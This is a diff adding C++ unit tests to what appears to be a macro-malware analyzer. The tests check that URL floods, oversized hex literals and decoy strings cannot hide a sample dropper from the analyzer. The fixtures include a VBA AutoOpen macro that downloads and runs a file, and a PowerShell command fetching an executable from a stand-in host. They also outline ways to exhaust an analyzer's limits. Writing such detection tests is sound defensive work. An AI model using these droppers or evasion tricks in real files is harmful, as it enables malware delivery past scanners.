@@ -107,4 +107,92 @@ TEST(UnreadIsNeverClean, PartsNotReadEndTheRunIncomplete) {
     }
 }
 
+// ---- Findings past the analysis limits ------------------------------------------
+
+// A module stream found by its bytes: the module signature, then the
+// compressed source.
+Bytes ModuleStream(const std::string& source) {
+    Bytes stream = {0x01, 0x16, 0x01, 0x00};
+    const Bytes packed = ovba_test::Compress(Bytes(source.begin(), source.end()));
+    stream.insert(stream.end(), packed.begin(), packed.end());
+    return stream;
+}
+
+const std::string kDropper =
+    "Sub AutoOpen()\r\n"
+    "    URLDownloadToFile 0, u, \"c:\\t\\a\", 0, 0\r\n"
+    "    Shell \"c:\\t\\a\"\r\n"
+    "End Sub\r\n";
+
+// Distinct URLs, one a line, in comments or in strings.
+std::string Flood(int count, bool comments) {
+    std::string s;
+    for (int i = 0; i < count; ++i)
+        s += comments ? "' see http://h" + std::to_string(i) + ".example.com/p\r\n"
+                      : "x = \"http://h" + std::to_string(i) + ".example.com/p\"\r\n";
+    return s;
+}
+
+std::string HexOf(const std::string& text) {
+    static const char* kHex = "0123456789ABCDEF";
+    std::string h;
+    h.reserve(text.size() * 2);
+    for (char ch : text) {
+        const auto c = static_cast<unsigned char>(ch);
+        h += kHex[c >> 4];
+        h += kHex[c & 15];
+    }
+    return h;
+}
+
+const std::string kDownload = "powershell -nop -c \"iwr http://payload.example.com/a.exe -OutFile $env:TEMP\\a.exe\"";
+
+// A flood of one kind of finding, and encoded strings past the decoding
+// budget: the other kinds, and the strings left undecoded, still reach the
+// rows and the summary, the limit is named, and the run is incomplete.
+TEST(NoLimitHidesAFinding, FloodsAndDecoysCannotHideTheDropper) {
+    std::string decoy(1'048'500, 'a');
+    for (size_t i = 0; i < decoy.size(); i += 64) decoy[i] = ' ';
+    std::string bigPayload = kDownload + " ";
+    while (bigPayload.size() < 1'100'000) bigPayload += "rem filler text ";
+    struct Case {
+        const char* Name;
+        std::vector<std::pair<std::u16string, Bytes>> Modules;
+        std::vector<std::string> Lines;  // each must be in the output
+    };
+    std::vector<std::pair<std::u16string, Bytes>> sixFloods;
+    for (int m = 0; m < 6; ++m)
+        sixFloods.emplace_back(u"Flood" + std::u16string(1, static_cast<char16_t>(u'1' + m)),
+                               ModuleStream("Sub F()\r\n" + Flood(4200, false) + "End Sub\r\n"));
+    sixFloods.emplace_back(u"Module1", ModuleStream(kDropper));
+    const std::vector<std::string> dropperLines = {
+        ": AutoExec: AutoOpen - ", ": Suspicious: Shell - ", ": Suspicious: URLDownloadToFile - ",
+        "  Auto-run:          yes (AutoOpen in ", "  Code execution:    yes (", "  Downloads:         yes (",
+        "LIMIT REACHED: "};
+    const Case cases[] = {
+        {"4,200 URLs in comments before the dropper",
+         {{u"Module1", ModuleStream(Flood(4200, true) + kDropper)}},
+         dropperLines},
+        {"six flooding modules before the real one", sixFloods, dropperLines},
+        {"a 2.2 MB hex literal holding a download",
+         {{u"Module1", ModuleStream("Sub AutoOpen()\r\n  c = \"" + HexOf(bigPayload) + "\"\r\nEnd Sub\r\n")}},
+         {": Hex String: ", " (" + std::to_string(bigPayload.size() * 2) + " bytes) - Encoded string not decoded: limit",
+          "  Obfuscation:       yes (", "LIMIT REACHED: decoded bytes per module"}},
+        {"a harmless decoy spending the budget before the payload",
+         {{u"Module1", ModuleStream("Sub AutoOpen()\r\n  d = \"" + HexOf(decoy) + "\"\r\n  c = \"" +
+                                        HexOf(kDownload.substr(0, 130)) + "\"\r\nEnd Sub\r\n")}},
+         {"Module1:3: Hex String: " + HexOf(kDownload.substr(0, 130)).substr(0, 100),
+          "Encoded string not decoded: limit", "  Obfuscation:       yes (",
+          "LIMIT REACHED: decoded bytes per module"}},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.Name);
+        const ToolRun run = RunOn(nestfix::Compound(c.Modules), "flood.doc", {"info"});
+        EXPECT_EQ(run.Status, kIncomplete);
+        for (const std::string& line : c.Lines)
+            EXPECT_NE(run.Output.find(line), std::string::npos) << "missing: " << line << "\n"
+                                                                << run.Output.substr(run.Output.size() > 3000 ? run.Output.size() - 3000 : 0);
+    }
+}
+
 }  // namespace
